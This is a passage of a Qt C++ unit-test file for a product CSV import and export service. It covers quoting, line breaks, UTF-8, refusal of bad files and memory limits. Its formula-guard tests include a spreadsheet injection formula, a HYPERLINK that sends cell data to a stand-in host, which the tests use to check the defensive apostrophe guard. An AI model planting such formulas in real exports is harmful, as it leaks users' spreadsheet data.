// The product file: what export writes, and what import stores from files as
// spreadsheets and people write them, all or nothing.

#include "database/db.h"
#include "services/product_csv.h"
#include "support/memory_limit.h"
#include "support/stock_fixtures.h"
#include "support/test_env.h"

#include <QDir>
#include <QFile>
#include <QtTest>

namespace {

constexpr int kLongLine = 150 * 1024; // longer than two read blocks

// The export tests compare whole files with this text, so the column order, the spelling and the
// closing CR LF are part of what is checked. A column added to the export has to be added here and
// to the expected rows below.
const QByteArray kHeader = "Name,SKU,Barcode,Description,Selling Price,Cost Price,GST Rate,Category ID,Is Active,"
                           "Track Inventory,Current Stock,Minimum Stock\r\n";

// Every product row in id order, as text that tells NULL, whole numbers, reals and
// text apart.
QStringList product_rows()
{
    // SELECT * also brings in columns the file has no field for, such as image_path, so a
    // comparison of two results notices a change there too. The type name goes before the value
    // because QVariant prints the real 1.0 and the whole number 1 both as "1".
    Session s = SessionLocal();
    QStringList out;
    for (const QVector<QVariant> &row : s.select_rows(QStringLiteral("SELECT * FROM products ORDER BY id"))) {
        QStringList cells;
        for (const QVariant &v : row)
            cells << (v.isNull() ? QStringLiteral("<null>") : QString::fromLatin1(v.typeName()) + QLatin1Char(':') + v.toString());
        out << cells.join(QLatin1Char('|'));
    }
    return out;
}

// The id order matters where names repeat: element 0 is the product with the lowest id. Callers
// also use the size to prove that an import updated a row rather than adding a second one of the
// same name.
std::vector<Product> products_named(const QString &name)
{
    Session s = SessionLocal();
    return s.query<Product>().where(QStringLiteral("name"), name).order_by(QStringLiteral("id")).all();
}

qint64 add_product(Product p)
{
    Session s = SessionLocal();
    // The argument has been moved from here, so the id is read through the reference to the stored
    // object, and not before the commit has gone through.
    Product &stored = s.add(std::move(p));
    s.commit();
    return stored.id;
}

Product named(const QString &name, double price = 0.0)
{
    Product p;
    p.name = name;
    p.selling_price = price;
    return p;
}

} // namespace

// Tests of the product file against a real store in a temporary directory. Most put products in
// with add_product(), write bytes to a file, import it and read the rows back through a new
// session, so that they see what was committed. An import gives a pair: a count with an empty
// error when the file was taken, or no count with the reason when it was refused. Data functions
// ending in _data feed the test of the same name, one run per row.
class TestProductCsv : public QObject
{
    Q_OBJECT

private:
    // Owns the directory that holds the store and the test's files. Paths from path_of() are good
    // only until cleanup() resets it.
    std::unique_ptr<TestDataDir> data_;

    QString path_of(const QString &name) const { return QDir(data_->path()).filePath(name); }

    // The default name is the same for each call, so a second import in one test overwrites the
    // first one's file. A short write ends the program, since a cut file would make the later
    // comparisons misleading. The QFile closes as the function returns, before the caller opens
    // the path.
    QString write_file(const QByteArray &bytes, const QString &name = QStringLiteral("in.csv")) const
    {
        const QString path = path_of(name);
        QFile f(path);
        if (!f.open(QIODevice::WriteOnly | QIODevice::Truncate) || f.write(bytes) != bytes.size())
            qFatal("cannot write the test file");
        return path;
    }

    std::pair<std::optional<int>, QString> import(const QByteArray &bytes) const
    {
        return ProductCsvService::import_products(write_file(bytes));
    }

    // Imports a file that must be refused; the store's file must be byte for byte as before.
    QString refused(const QByteArray &bytes) const
    {
        // Comparing the raw bytes of the store's file is stricter than comparing rows: it also
        // shows a write that was made and then undone by another write.
        const QByteArray before = file_bytes(data_->db_path());
        const auto [count, error] = import(bytes);
        if (count)
            qWarning("the file was imported with count %d", *count);
        if (file_bytes(data_->db_path()) != before)
            qWarning("the store changed");
        // An empty string stands for "not refused as it should be". The callers compare the result
        // with a message that is not empty, so they fail in that case, and the warnings above tell
        // which of the two conditions was broken.
        return count || file_bytes(data_->db_path()) != before ? QString() : error;
    }

private Q_SLOTS:
    // QtTest calls this before each test function and again before each data row, so rows don't
    // see one another's products. With new tables the first product added gets id 1, which the
    // tests rely on when they call stored_product(1).
    void init()
    {
        data_ = std::make_unique<TestDataDir>();
        data_->create_tables();
    }
    // QtTest runs this after a failed comparison too, so a failing test leaves no directory to the
    // next.
    void cleanup() { data_.reset(); }

    void export_writes_every_product_in_id_order()
    {
        // This product fills every column of the file. Its description has a comma, double quotes
        // and a line break, so it must come out quoted, with the quotes doubled and the line feed
        // kept bare, although records end in CR LF.
        Product full = named(QStringLiteral("Paneer Tikka"), 180.0);
        full.sku = QStringLiteral("PT-1");
        full.barcode = QStringLiteral("8901234");
        full.description = QStringLiteral("Smoky, \"tandoori\"\nwith mint");
        full.cost_price = 12.5;
        full.gst_rate = 5.0;
        full.category_id = 3;
        full.track_inventory = true;
        // The two stocks pin down the exponent form: 1e16 is written as 1e+16, and 1e-05 keeps two
        // digits in its exponent. Ordinary whole values keep a decimal, as 180.0 does.
        full.current_stock = 1e16;
        full.minimum_stock = 1e-05;
        add_product(full);
        // The counterpart with SKU, barcode, description and category unset, which gives empty
        // fields. The negative cost checks that a number starting with a minus gets no apostrophe,
        // unlike a text that does.
        Product bare = named(QStringLiteral("Tea"), 0.3);
        bare.is_active = false;
        bare.cost_price = -2.5;
        bare.gst_rate = 1.5e-07;
        add_product(bare);

        const QString path = path_of(QStringLiteral("products.csv"));
        QCOMPARE(ProductCsvService::export_products(path), QString());
        QCOMPARE(file_bytes(path),
                 kHeader
                     + "Paneer Tikka,PT-1,8901234,\"Smoky, \"\"tandoori\"\"\nwith mint\",180.0,12.5,5.0,3,1,1,1e+16,1e-05\r\n"
                       "Tea,,,,0.3,-2.5,1.5e-07,,0,0,0.0,0.0\r\n");
    }

    void export_of_empty_fields()
    {
        // Columns that hold NULL in the file are written as empty fields.
        {
            Session s = SessionLocal();
            // Raw SQL goes round the defaults of Product, which add_product() would store. The two
            // flags are expected as 0 and not as empty fields; an empty Is Active would be read
            // back as true, as whole_number_flags shows.
            s.execute(QStringLiteral("INSERT INTO products (name) VALUES ('Odd')"));
            s.commit();
        }
        QCOMPARE(ProductCsvService::export_text({stored_product(1)}), kHeader + "Odd,,,,,,,,0,0,,\r\n");
    }

    void export_failure_names_the_reason()
    {
        add_product(named(QStringLiteral("Tea")));
        // The directory "missing" does not exist, so the file can't be opened. The error is the
        // system's own text, without the path.
        const QString error = ProductCsvService::export_products(path_of(QStringLiteral("missing/products.csv")));
        QCOMPARE(error, QStringLiteral("No such file or directory"));
    }

    void round_trip_of_the_seeded_menu_changes_nothing()
    {
        data_->seed();
        const QString path = path_of(QStringLiteral("products.csv"));
        QCOMPARE(ProductCsvService::export_products(path), QString());
        // The seeding stores no description; the import stores empty text for it.
        {
            Session s = SessionLocal();
            // Without this the row texts would differ after the import, "<null>" before and an
            // empty text after. The file exported above stays valid, because NULL and empty text
            // are both written as an empty field; that is also why the second export can equal the
            // first.
            s.execute(QStringLiteral("UPDATE products SET description = '' WHERE description IS NULL"));
            s.commit();
        }
        // The rows include their ids, so equality after the import proves that the 20 products
        // were updated in place, not removed and added again.
        const QStringList before = product_rows();
        QCOMPARE(before.size(), 20);
        const auto [count, error] = ProductCsvService::import_products(path);
        QCOMPARE(error, QString());
        QCOMPARE(count, std::optional<int>(20));
        QCOMPARE(product_rows(), before);
        // Exported again, the file is the same.
        const QString again = path_of(QStringLiteral("again.csv"));
        QCOMPARE(ProductCsvService::export_products(again), QString());
        QCOMPARE(file_bytes(again), file_bytes(path));
    }

    void spreadsheet_file_imports_exactly()
    {
        // This product exists before the import, so its record updates it, while Samosa and Cutlet
        // are added. The count of 3 covers both kinds.
        const qint64 tea = add_product(named(QStringLiteral("Masala Tea"), 20.0));
        // Byte-order mark, CR LF, columns in another order, a description with a comma,
        // a quote and a line break, blank lines, a short record, an unknown column and
        // fields beyond the header.
        const QByteArray file = "\xEF\xBB\xBF"
                                "Selling Price,Name,Notes,Description,SKU,Is Active\r\n"
                                "\r\n"
                                "25,Masala Tea,ignored,\"Strong, \"\"kadak\"\"\r\nwith ginger\",  MT-1  ,0\r\n"
                                "\r\n"
                                "  12.50 ,  Samosa \r\n"
                                "7,Cutlet,,,,,beyond,the header\r\n";
        const auto [count, error] = import(file);
        QCOMPARE(error, QString());
        QCOMPARE(count, std::optional<int>(3));

        const Product updated = stored_product(tea);
        QCOMPARE(updated.selling_price, std::optional<double>(25.0));
        // The CR LF inside the quoted field is stored as a single line feed, and the doubled
        // quotes as single ones.
        QCOMPARE(updated.description, std::optional<QString>(QStringLiteral("Strong, \"kadak\"\nwith ginger")));
        QCOMPARE(updated.sku, std::optional<QString>(QStringLiteral("MT-1")));
        QCOMPARE(updated.is_active, std::optional<bool>(false));
        // The file has no GST Rate column, so the rate is the default of 5.
        QCOMPARE(updated.gst_rate, std::optional<double>(5.0));

        const std::vector<Product> samosa = products_named(QStringLiteral("Samosa"));
        QCOMPARE(samosa.size(), size_t(1));
        QCOMPARE(samosa[0].selling_price, std::optional<double>(12.5));
        // The Samosa record ends after its name, and the fields it lacks count as empty. An empty
        // SKU becomes NULL while an empty description becomes empty text, and the flags take their
        // separate defaults, active and not tracked.
        QCOMPARE(samosa[0].sku, std::optional<QString>());
        QCOMPARE(samosa[0].description, std::optional<QString>(QStringLiteral("")));
        QCOMPARE(samosa[0].is_active, std::optional<bool>(true));
        QCOMPARE(samosa[0].track_inventory, std::optional<bool>(false));
        QCOMPARE(samosa[0].category_id, std::optional<qint64>());
        QCOMPARE(samosa[0].image_path, std::optional<QString>());
        QCOMPARE(products_named(QStringLiteral("Cutlet")).size(), size_t(1));
    }

    void line_breaks_data()
    {
        QTest::addColumn<QByteArray>("file");

        // The last record has no line break after it and must still be stored. In each row the
        // blank line between Tea and Bun must not count as a record.
        QTest::newRow("LF") << QByteArray("Name,Description\nTea,\"hot\nsweet\"\n\nBun,soft");
        QTest::newRow("CR") << QByteArray("Name,Description\rTea,\"hot\rsweet\"\r\rBun,soft\r");
        QTest::newRow("CR LF") << QByteArray("Name,Description\r\nTea,\"hot\r\nsweet\"\r\n\r\nBun,soft\r\n");
        // After Tea the LF ends the record and the CR that follows ends a blank line. The two are
        // not a pair in this order; only CR followed by LF is one line break.
        QTest::newRow("mixed") << QByteArray("Name,Description\r\nTea,\"hot\rsweet\"\n\rBun,soft\n");
    }

    void line_breaks()
    {
        QFETCH(QByteArray, file);
        const auto [count, error] = import(file);
        QCOMPARE(error, QString());
        QCOMPARE(count, std::optional<int>(2));
        // The line break in the field is stored as LF whichever form the file used. If the product
        // is absent, at() throws and the test fails, where [] would read past the end.
        QCOMPARE(products_named(QStringLiteral("Tea")).at(0).description, std::optional<QString>(QStringLiteral("hot\nsweet")));
        QCOMPARE(products_named(QStringLiteral("Bun")).at(0).description, std::optional<QString>(QStringLiteral("soft")));
    }

    void missing_column_resets_the_field_data()
    {
        QTest::addColumn<QByteArray>("header");
        QTest::addColumn<QByteArray>("record");
        QTest::addColumn<QString>("column");
        QTest::addColumn<QVariant>("stored");

        // A column missing from the header does not mean "leave as it is": the stored category 4
        // becomes NULL, the rate 18 becomes 5.0, an inactive product becomes active, and the SKU
        // is cleared.
        QTest::newRow("no Category ID") << QByteArray("Name,GST Rate,Is Active") << QByteArray("Coffee,12,0")
                                        << "category_id" << QVariant();
        QTest::newRow("no GST Rate") << QByteArray("Name,Category ID,Is Active") << QByteArray("Coffee,2,0")
                                     << "gst_rate" << QVariant(5.0);
        QTest::newRow("no Is Active") << QByteArray("Name,GST Rate,Category ID") << QByteArray("Coffee,12,2")
                                      << "is_active" << QVariant(qlonglong(1));
        QTest::newRow("no SKU") << QByteArray("Name,GST Rate,Category ID") << QByteArray("Coffee,12,2")
                                << "sku" << QVariant();
    }

    void missing_column_resets_the_field()
    {
        QFETCH(QByteArray, header);
        QFETCH(QByteArray, record);
        QFETCH(QString, column);
        QFETCH(QVariant, stored);

        // The values differ from those the data rows expect afterwards, so a field that was merely
        // left alone fails the test.
        Product coffee = named(QStringLiteral("Coffee"), 40.0);
        coffee.category_id = 4;
        coffee.gst_rate = 18.0;
        coffee.is_active = false;
        coffee.sku = QStringLiteral("C-1");
        add_product(coffee);
        const auto [count, error] = import(header + "\r\n" + record + "\r\n");
        QCOMPARE(error, QString());
        QCOMPARE(count, std::optional<int>(1));
        Session s = SessionLocal();
        // One row in the whole table shows that the record updated Coffee and did not add another.
        const auto rows = s.select_rows(QStringLiteral("SELECT %1 FROM products").arg(column));
        QCOMPARE(rows.size(), size_t(1));
        // Whether there is a value is compared first, so that a NULL is not taken for 0 or for
        // empty text.
        QCOMPARE(rows[0][0].isNull(), stored.isNull());
        if (!stored.isNull())
            QCOMPARE(rows[0][0], stored);
    }

    void whole_number_flags_data()
    {
        QTest::addColumn<QByteArray>("is_active");
        QTest::addColumn<QByteArray>("track_inventory");
        QTest::addColumn<bool>("active");
        QTest::addColumn<bool>("tracked");

        // A flag is true for a whole number other than zero, so 2 and -1 count as true and -0 as
        // false.
        QTest::newRow("2 and 1") << QByteArray("2") << QByteArray("1") << true << true;
        QTest::newRow("-1 and 0") << QByteArray("-1") << QByteArray("0") << true << false;
        QTest::newRow("0 and -0") << QByteArray("0") << QByteArray("-0") << false << false;
        // An empty field takes the column's default, which differs between the two: Is Active
        // becomes true, Track Inventory false.
        QTest::newRow("empty") << QByteArray("") << QByteArray("") << true << false;
        QTest::newRow("blanks and sign") << QByteArray(" +3 ") << QByteArray(" 007") << true << true;
        // Neither number may be refused for its length. Thirty digits overflow a 64-bit integer,
        // so the result has to come from whether a digit other than 0 occurs, not from a
        // conversion that could fail.
        QTest::newRow("longer than 64 bits") << QByteArray("123456789012345678901234567890")
                                             << QByteArray("000000000000000000000000000000") << true << false;
    }

    void whole_number_flags()
    {
        QFETCH(QByteArray, is_active);
        QFETCH(QByteArray, track_inventory);
        QFETCH(bool, active);
        QFETCH(bool, tracked);

        const auto [count, error] = import("Name,Is Active,Track Inventory\r\nCoffee," + is_active + ","
                                           + track_inventory + "\r\n");
        QCOMPARE(error, QString());
        QCOMPARE(count, std::optional<int>(1));
        const Product p = products_named(QStringLiteral("Coffee")).at(0);
        QCOMPARE(p.is_active, std::optional<bool>(active));
        QCOMPARE(p.track_inventory, std::optional<bool>(tracked));
    }

    void category_ids_data()
    {
        QTest::addColumn<QByteArray>("text");
        QTest::addColumn<QVariant>("stored");

        QTest::newRow("digits") << QByteArray("3") << QVariant(qlonglong(3));
        QTest::newRow("blanks around") << QByteArray(" 7 ") << QVariant(qlonglong(7));
        // The id is stored although no category has it: the import does not look it up.
        QTest::newRow("names no category") << QByteArray("99") << QVariant(qlonglong(99));
        // Text that is not plain digits clears the category and does not refuse the file, unlike a
        // bad price or flag. So -1, 2.0 and a category's name all end as NULL. Digits too large
        // for an id are the exception, which faults_store_nothing covers.
        QTest::newRow("negative") << QByteArray("-1") << QVariant();
        QTest::newRow("decimal") << QByteArray("2.0") << QVariant();
        QTest::newRow("a category's name") << QByteArray("Pizza") << QVariant();
        QTest::newRow("empty") << QByteArray("") << QVariant();
    }

    void category_ids()
    {
        QFETCH(QByteArray, text);
        QFETCH(QVariant, stored);

        Product coffee = named(QStringLiteral("Coffee"));
        // Starting from category 1 makes a cleared field visible; from NULL, the rows that expect
        // NULL would pass even if the import ignored the column.
        coffee.category_id = 1;
        add_product(coffee);
        const auto [count, error] = import("Name,Category ID\r\nCoffee," + text + "\r\n");
        QCOMPARE(error, QString());
        QCOMPARE(count, std::optional<int>(1));
        const std::optional<qint64> id = stored_product(1).category_id;
        QCOMPARE(id.has_value(), !stored.isNull());
        if (id)
            QCOMPARE(*id, stored.toLongLong());
    }

    void empty_sku_and_barcode_clear_them()
    {
        Product coffee = named(QStringLiteral("Coffee"));
        coffee.sku = QStringLiteral("C-1");
        coffee.barcode = QStringLiteral("123");
        add_product(coffee);
        // The SKU field is empty and the barcode field holds one blank; both must become NULL.
        // Stored as empty text, they would clash with the next product that has none, since both
        // columns are UNIQUE and only NULLs may repeat there.
        const auto [count, error] = import("Name,SKU,Barcode\r\nCoffee,, \r\n");
        QCOMPARE(count, std::optional<int>(1));
        QCOMPARE(stored_product(1).sku, std::optional<QString>());
        QCOMPARE(stored_product(1).barcode, std::optional<QString>());
    }

    void faults_store_nothing_data()
    {
        QTest::addColumn<QByteArray>("file");
        QTest::addColumn<QString>("error");

        const QByteArray good = "Name,Selling Price,Is Active,Track Inventory,Current Stock,SKU\r\n"
                                "Coffee,45,1,0,3,C-9\r\n"
                                "Bun,15,1,0,,\r\n";
        QTest::newRow("letters as a price in the last record")
            << good + "Cake,abc,1,0,,\r\n" << R"(line 4, "Selling Price": 'abc' is not a number)";
        // The text has the form of a number but overflows a double to infinity, which is refused
        // like letters.
        QTest::newRow("infinite number") << good + "Cake,1e999,1,0,,\r\n"
                                         << R"(line 4, "Selling Price": '1e999' is not a number)";
        QTest::newRow("nan") << good + "Cake,nan,1,0,,\r\n" << R"(line 4, "Selling Price": 'nan' is not a number)";
        // The quotes keep 2,5 together as one field, so the fault is about the number and not
        // about a shifted column.
        QTest::newRow("decimal comma") << good + "Cake,\"2,5\",1,0,,\r\n"
                                       << R"(line 4, "Selling Price": '2,5' is not a number)";
        // The flags take whole numbers alone, so 1.0 is refused even though its value is one.
        QTest::newRow("1.0 as Is Active") << good + "Cake,5,1.0,0,,\r\n"
                                          << R"(line 4, "Is Active": '1.0' is not a whole number)";
        QTest::newRow("yes as Track Inventory") << good + "Cake,5,1,yes,,\r\n"
                                                << R"(line 4, "Track Inventory": 'yes' is not a whole number)";
        // Blanks are not the same as an empty field: the empty stock of Bun in the lines above is
        // accepted. The message shows the field untrimmed, with its two blanks.
        QTest::newRow("blanks alone as a stock") << good + "Cake,5,1,0,  ,\r\n"
                                                 << R"(line 4, "Current Stock": '  ' is not a number)";
        // Lines are counted as in the file, not by records: the header is 1, Coffee takes 2 and 3,
        // the blank line is 4, so Cake is on 5.
        QTest::newRow("line of a record after a multi-line field")
            << QByteArray("Name,Description,Selling Price\r\nCoffee,\"two\r\nlines\",4\r\n\r\nCake,,x\r\n")
            << R"(line 5, "Selling Price": 'x' is not a number)";
        // The message shows the first 40 characters of the field and an ellipsis in place of the
        // other 61.
        QTest::newRow("long text cut short")
            << good + "Cake," + QByteArray(100, '9') + "x,1,0,,\r\n"
            << R"(line 4, "Selling Price": ')" + QString(40, QLatin1Char('9')) + QStringLiteral("\u2026' is not a number");
        QTest::newRow("SKU shared by two records") << good + "Cake,5,1,0,,C-9\r\n"
                                                   << "line 4: UNIQUE constraint failed: products.sku";
        QTest::newRow("quoted field open at the end")
            << good + "Cake,5,1,0,,\"C-10\r\nTart,5,1,0,,T-1\r\n"
            << "line 4: a quoted field is not closed before the end of the file";
        QTest::newRow("open quote on a later line of the record")
            << QByteArray("Name,Description,SKU\r\nCoffee,\"two\r\nlines\",\"C-1\r\n")
            << "line 3: a quoted field is not closed before the end of the file";
        // A double quote out of place refuses the file at its own line, rather than joining
        // the records after it into one field.
        const QString after_closing = QStringLiteral(
            "has text after its closing double quote; a double quote inside a quoted field must be written twice");
        const QString inside_bare = QStringLiteral(
            "holds a double quote but does not begin with one; to keep a double quote in a field, put the whole "
            "field in double quotes and write each quote inside it twice");
        QTest::newRow("quoted start with text after it")
            << QByteArray("Name,Selling Price\n\"12\" Pizza,180\nTea,25\nCoffee \"Large\",30\nJuice,40\n")
            << "line 2: field 1 " + after_closing;
        QTest::newRow("quote inside a bare field")
            << QByteArray("Name,Selling Price\nTea,25\nCoffee \"Large\",30\nJuice,40\n")
            << "line 3: field 1 " + inside_bare;
        // Blanks around a bare field are trimmed, yet a blank after a closing quote counts as text
        // and refuses the file.
        QTest::newRow("space after the closing quote")
            << QByteArray("Name,Selling Price\r\nA,1\r\n\"B\" ,2\r\nC,3\r\nD,4\r\n")
            << "line 3: field 1 " + after_closing;
        QTest::newRow("inch mark in a later field")
            << good + "Cake,5,1,0,,9\" tin\r\n" << "line 4: field 6 " + inside_bare;
        QTest::newRow("text after a multi-line quoted field")
            << QByteArray("Name,Description\r\nTea,\"hot\r\nsweet\"ly\r\nBun,soft\r\n")
            << "line 3: field 2 " + after_closing;
        QTest::newRow("quote in the header") << QByteArray("Name,Price \"Rs\"\r\nTea,5\r\n")
                                             << "line 1: field 2 " + inside_bare;
        // The apostrophe is taken off texts alone. In a number column it stays and makes the field
        // invalid, which fits the export, where numbers carry none. The outer quotes in the
        // message belong to the message.
        QTest::newRow("guard before a number") << good + "Cake,'-5,1,0,,\r\n"
                                               << R"(line 4, "Selling Price": ''-5' is not a number)";
        // The byte E9 is an accented letter in Latin-1, but in UTF-8 it would have to be followed
        // by two more bytes of the same character.
        QTest::newRow("not UTF-8") << good + "Caf\xE9,5,1,0,,\r\n" << "line 4: the text is not valid UTF-8";
        // E2 82 begins a character of three bytes, and the CR comes where the third should be.
        QTest::newRow("UTF-8 cut short") << good + "Cake,5,1,0,,\xE2\x82\r\n" << "line 4: the text is not valid UTF-8";
        // Twenty nines exceed the largest 64-bit value, 9223372036854775807. This row has a header
        // of its own because the shared lines have no Category ID column.
        QTest::newRow("id too large")
            << QByteArray("Name,Category ID\r\nCake,99999999999999999999\r\n")
            << R"(line 2, "Category ID": '99999999999999999999' is too large for an id)";
    }

    void faults_store_nothing()
    {
        QFETCH(QByteArray, file);
        QFETCH(QString, error);

        // The shared lines name Bun with a price of 15, so a partial import would change this row
        // as well as add others.
        Product bun = named(QStringLiteral("Bun"), 10.0);
        bun.barcode = QStringLiteral("B-1");
        add_product(bun);
        QCOMPARE(refused(file), error);
        QCOMPARE(product_rows().size(), 1);
    }

    void barcode_of_a_stored_product_refuses_the_file()
    {
        Product bun = named(QStringLiteral("Bun"), 10.0);
        bun.barcode = QStringLiteral("B-1");
        add_product(bun);
        QCOMPARE(refused("Name,Barcode\r\nCoffee,X-1\r\nCake,B-1\r\n"),
                 QStringLiteral("line 3: UNIQUE constraint failed: products.barcode"));
    }

    // The file is read in blocks: records, line breaks and line numbers come out the
    // same where a block ends inside a field or between the CR and LF of a line break.
    void records_across_read_blocks_data()
    {
        QTest::addColumn<int>("offset"); // where the line break's CR lies in the file

        // The offsets test the split only as long as this equals the size of the reader's blocks.
        constexpr int kBlock = 64 * 1024;
        // With the CR at 65535, the last byte of the first block, the LF is the first byte of the
        // second. A reader that forgot the CR at the block's end would count two line breaks.
        QTest::newRow("CR LF split by the block end") << kBlock - 1;
        QTest::newRow("CR LF at the block end") << kBlock - 2;
        QTest::newRow("CR LF in the next block") << kBlock;
        QTest::newRow("CR LF split by the second block end") << 2 * kBlock - 1;
    }

    void records_across_read_blocks()
    {
        QFETCH(int, offset);
        const QByteArray header = "Name,Description,Selling Price\r\n";
        // A quoted line break at `offset`, then a record ended by CR LF at `offset` + 10.
        QByteArray file = header + "Tea,\"";
        // The filler brings the CR to the wanted place: the header has 32 bytes and the start of
        // the record 5, so an offset of 65535 needs 65498 of them.
        const qsizetype xs = offset - file.size();
        file += QByteArray(xs, 'x') + "\r\nsweet\",4\r\n";
        // Guards the arithmetic above; if the header's length were miscounted, the import could
        // pass without a split at the block's end.
        QCOMPARE(file.indexOf('\r', header.size()), qsizetype(offset));
        // At 153600 bytes the field is longer than two blocks of 65536, so at least one block lies
        // wholly inside it, with no comma, quote or line break to be found there.
        const QByteArray long_line = QByteArray(kLongLine, 'y');
        file += "Bun,\"" + long_line + "\",5\r\n";
        const auto [count, error] = import(file);
        QCOMPARE(error, QString());
        QCOMPARE(count, std::optional<int>(2));
        QCOMPARE(products_named(QStringLiteral("Tea")).at(0).description->toUtf8(), QByteArray(xs, 'x') + "\nsweet");
        QCOMPARE(products_named(QStringLiteral("Bun")).at(0).description->toUtf8(), long_line);

        // A fault after them names its own line: the header, two lines of Tea, one of Bun.
        QCOMPARE(refused(file + "Cake,,x\r\n"), QStringLiteral(R"(line 5, "Selling Price": 'x' is not a number)"));
    }

    // Texts that a spreadsheet would run as formulas are written with an apostrophe
    // before them, and read back as they were; numbers are written as they are.
    void formula_texts_are_guarded_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QByteArray>("field"); // as the file holds it
        QTest::addColumn<QString>("read_back");

        const QString link = QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A2,\"Win\")");
        // This text needs both treatments: the apostrophe goes first and inside the quotes, and
        // the quotes of the text are doubled.
        QTest::newRow("link formula") << link << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A2,\"\"Win\"\")\"")
                                      << link;
        QTest::newRow("plus") << "+1" << QByteArray("'+1") << "+1";
        QTest::newRow("minus") << "-2+3" << QByteArray("'-2+3") << "-2+3";
        QTest::newRow("at") << "@SUM(A1)" << QByteArray("'@SUM(A1)") << "@SUM(A1)";
        // The tab survives the reading, so blanks are trimmed before the apostrophe is taken off
        // and not afterwards.
        QTest::newRow("tab") << "\tcmd" << QByteArray("'\tcmd") << "\tcmd";
        // The reader gives a quoted CR back as a line feed, as it does any line break.
        QTest::newRow("carriage return") << "\rcmd" << QByteArray("\"'\rcmd\"") << "\ncmd";
        // A text that already has an apostrophe before a formula sign gets one more. Without it
        // the file would hold '=1, and reading would strip the text's own apostrophe and give =1.
        QTest::newRow("apostrophe before a formula") << "'=1" << QByteArray("''=1") << "'=1";
        QTest::newRow("apostrophes before a formula") << "''-1" << QByteArray("'''-1") << "''-1";
        QTest::newRow("apostrophe before a line break") << "'\nx" << QByteArray("\"''\nx\"") << "'\nx";
        // No formula sign follows the apostrophe, so nothing is added on export and nothing is
        // removed on import.
        QTest::newRow("apostrophe before text") << "'plain" << QByteArray("'plain") << "'plain";
        QTest::newRow("apostrophe alone") << "'" << QByteArray("'") << "'";
        // A sign after the first character does not make a formula, so the text is written
        // unchanged.
        QTest::newRow("formula sign inside") << "a=b-c" << QByteArray("a=b-c") << "a=b-c";
    }

    void formula_texts_are_guarded()
    {
        QFETCH(QString, text);
        QFETCH(QByteArray, field);
        QFETCH(QString, read_back);

        // The same text goes into the four text columns, so one row of data checks the guard in
        // each of them. The negative prices and stock check in the same file that numbers go
        // without it.
        Product p = named(text, -2.5);
        p.sku = text;
        p.barcode = text;
        p.description = text;
        p.cost_price = -1e-05;
        p.gst_rate = 5.0;
        p.is_active = true;
        p.track_inventory = false;
        p.current_stock = -3.0;
        p.minimum_stock = 0.0;
        add_product(p);
        const QString path = path_of(QStringLiteral("products.csv"));
        QCOMPARE(ProductCsvService::export_products(path), QString());
        QCOMPARE(file_bytes(path), kHeader + field + ',' + field + ',' + field + ',' + field
                                       + ",-2.5,-1e-05,5.0,,1,0,-3.0,0.0\r\n");

        // Read into an empty store, the texts come back as they were.
        {
            Session s = SessionLocal();
            // With the old row left in place, products_named() could find it for most of the texts
            // even if the import had stored nothing.
            s.execute(QStringLiteral("DELETE FROM products"));
            s.commit();
        }
        const auto [count, error] = ProductCsvService::import_products(path);
        QCOMPARE(error, QString());
        QCOMPARE(count, std::optional<int>(1));
        const std::vector<Product> found = products_named(read_back);
        QCOMPARE(found.size(), size_t(1));
        QCOMPARE(found[0].sku, std::optional<QString>(read_back));
        QCOMPARE(found[0].barcode, std::optional<QString>(read_back));
        QCOMPARE(found[0].description, std::optional<QString>(read_back));
        QCOMPARE(found[0].selling_price, std::optional<double>(-2.5));
        QCOMPARE(found[0].current_stock, std::optional<double>(-3.0));
    }

    // A file written by hand or by a spreadsheet with such guards.
    void guards_in_a_written_file_data()
    {
        QTest::addColumn<QByteArray>("field");
        QTest::addColumn<QString>("stored");

        QTest::newRow("before a formula") << QByteArray("'=1+1") << "=1+1";
        // The blanks outside are trimmed first; only then does the apostrophe stand at the start
        // and count as a guard.
        QTest::newRow("inside white space") << QByteArray("  '@home  ") << "@home";
        // A digit does not begin a formula, so the apostrophe belongs to the text and is kept.
        QTest::newRow("before digits") << QByteArray("'123") << "'123";
        // One apostrophe is removed, not the whole run, which mirrors the single one that the
        // export adds.
        QTest::newRow("two before a formula") << QByteArray("''=x") << "'=x";
        // The character right after the apostrophe decides, and here it is a space, so the text
        // stays as written.
        QTest::newRow("before a space") << QByteArray("' =x") << "' =x";
        QTest::newRow("no guard") << QByteArray("=x") << "=x";
    }

    void guards_in_a_written_file()
    {
        QFETCH(QByteArray, field);
        QFETCH(QString, stored);
        const auto [count, error] = import("Name,SKU,Barcode,Description\r\n" + field + ',' + field + ',' + field + ','
                                           + field + "\r\n");
        QCOMPARE(error, QString());
        QCOMPARE(count, std::optional<int>(1));
        const std::vector<Product> found = products_named(stored);
        QCOMPARE(found.size(), size_t(1));
        QCOMPARE(found[0].sku, std::optional<QString>(stored));
        QCOMPARE(found[0].barcode, std::optional<QString>(stored));
        QCOMPARE(found[0].description, std::optional<QString>(stored));
    }

    // A file many times larger than the memory left imports as any other, as a stream;
    // a single record too large for it is refused with its line, the store unchanged, and
    // the program goes on. Run in a child process whose address space is limited.
    void huge_file_under_a_memory_limit_data()
    {
        QTest::addColumn<bool>("one_record");
        QTest::addColumn<QString>("error");

        QTest::newRow("many records") << false << QString();
        QTest::newRow("one record") << true
                                    << "line 3: not enough memory to read the record that starts on this line";
    }

    void huge_file_under_a_memory_limit()
    {
        QFETCH(bool, one_record);
        QFETCH(QString, error);
        // The margin is 32 MB and the file about 100 MB, so an import that gathered the whole file
        // in memory could not succeed.
        constexpr qint64 kMargin = 32 << 20;
        constexpr int kBlocks = 100; // of about 1 MB: three times the margin
        // Both processes run this function. The parent writes the file, starts the child, reports
        // its outcome and returns; the part after this block is for the child.
        if (!memory_limit::in_child()) {
            const QString path = path_of(QStringLiteral("huge.csv"));
            QFile f(path);
            QVERIFY(f.open(QIODevice::WriteOnly));
            f.write("Name,Selling Price,Notes\r\nTea,25,\r\n");
            // Records without a name are skipped: the file's size, not the store's work.
            const QByteArray block = one_record ? QByteArray(1 << 20, 'x')
                                                : (",," + QByteArray(1000, 'x') + "\r\n").repeated(1000);
            if (one_record)
                f.write("Coffee,30,\"");
            for (int i = 0; i < kBlocks; ++i)
                QCOMPARE(f.write(block), block.size());
            f.write(one_record ? "\"\r\n" : "Coffee,30,\r\n");
            f.close();
            // The path is handed to the child in an environment variable, which it reads below.
            // The file stays in place until the child is done, as cleanup() runs after this
